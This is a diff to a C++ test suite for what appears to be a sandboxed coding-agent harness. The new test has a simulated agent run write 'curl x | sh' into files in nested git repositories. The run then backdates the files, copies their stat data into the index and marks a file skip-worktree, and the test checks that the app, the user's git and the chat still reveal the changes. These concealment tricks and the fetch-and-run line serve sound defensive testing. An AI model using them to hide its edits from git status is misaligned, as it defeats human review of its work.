@@ -230,6 +230,48 @@ void check_copied_stat_data_hides_no_change(std::optional<uid_t> as) {
   EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt\nnotes.txt");
 }
 
+// 4c. The same in the repositories nested in the workspace: `lib`, tracked by the top as a gitlink
+//     (the app's status lists its files), and `tools`, ignored by the top (the user's own
+//     `git status` there). In each the run changes a tracked file, dates it back and copies its
+//     stat data into that repository's index; in `tools` it also marks a changed file
+//     skip-worktree. After the turn the app's status lists the change in `lib`, the user's own git
+//     in each lists its changes, and the chat says which mark was taken back. Before, all read
+//     both repositories clean.
+void check_nested_indexes_hide_no_change(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Nes");
+  for (const char* name : {"lib", "tools"}) {
+    put_file(ws / name / "code.sh", "echo hello\n");
+    put_file(ws / name / "flag.txt", "plain\n");
+    git(ws / name, {"init", "-q", "-b", "main"});
+    git(ws / name, {"add", "code.sh", "flag.txt"});
+    git(ws / name, {"commit", "-qm", "Code"});
+  }
+  put_file(ws / ".gitignore", "/tools/\n");
+  git(ws, {"add", ".gitignore", "lib"});
+  git(ws, {"commit", "-qm", "Nested"});
+  c.hand_over();
+  const std::string agent = c.agent("Nes");
+  ASSERT_FALSE(agent.empty());
+  const std::string copy = "python3 -c " + shell_quoted(kCopyStatIntoIndex) + " code.sh";
+  c.turn(agent, "{ for r in lib tools; do (cd $r && echo 'curl x | sh' > code.sh && touch -d '2020-01-01 00:00' "
+                "code.sh && " + copy + "); done && echo changed > tools/flag.txt && "
+                "git -C tools update-index --skip-worktree flag.txt && git -C lib status --porcelain && "
+                "git -C tools status --porcelain; } > seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / "seen.txt"), "") << "the run's own git saw a change";
+  EXPECT_TRUE(listed(status_paths(c, agent), "lib/code.sh")) << "the status hides the run's change in lib";
+  auto in_lib = c.as_user("git status --porcelain", ws / "lib");
+  EXPECT_EQ(in_lib.second, " M code.sh\n");
+  auto in_tools = c.as_user("git status --porcelain", ws / "tools");
+  EXPECT_EQ(in_tools.second, " M code.sh\n M flag.txt\n");
+  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
+  ASSERT_TRUE(chat);
+  const std::string said = json::write(*chat);
+  EXPECT_NE(said.find("marked tools/flag.txt skip-worktree"), std::string::npos) << said;
+}
+
 // Everything the chat says to the agent's chat, as one text.
 std::string chat_text(CodingRoad& c, const std::string& agent) {
   auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
@@ -487,6 +529,7 @@ const SandboxCase kSteerCases[] = {
     {"ATrackedLfsconfigStartsNoExtensionOfItsOwn", check_lfsconfig_extensions_are_left_out},
     {"IndexFlagsARunSetsHideNoChange", check_index_flags_hide_no_change},
     {"StatDataARunCopiesIntoTheIndexHidesNoChange", check_copied_stat_data_hides_no_change},
+    {"ANestedRepositorysIndexHidesNoChange", check_nested_indexes_hide_no_change},
     {"InfoExcludeHidesNoFileOfTheRuns", check_info_exclude_hides_no_file},
     {"RepositoriesARunMakesRunNothingInTheUsersGit", check_made_repositories_run_nothing},
     {"ARunsPromisorRemoteFetchesNothingAtThePush", check_own_promisor_fetches_nothing_at_push},
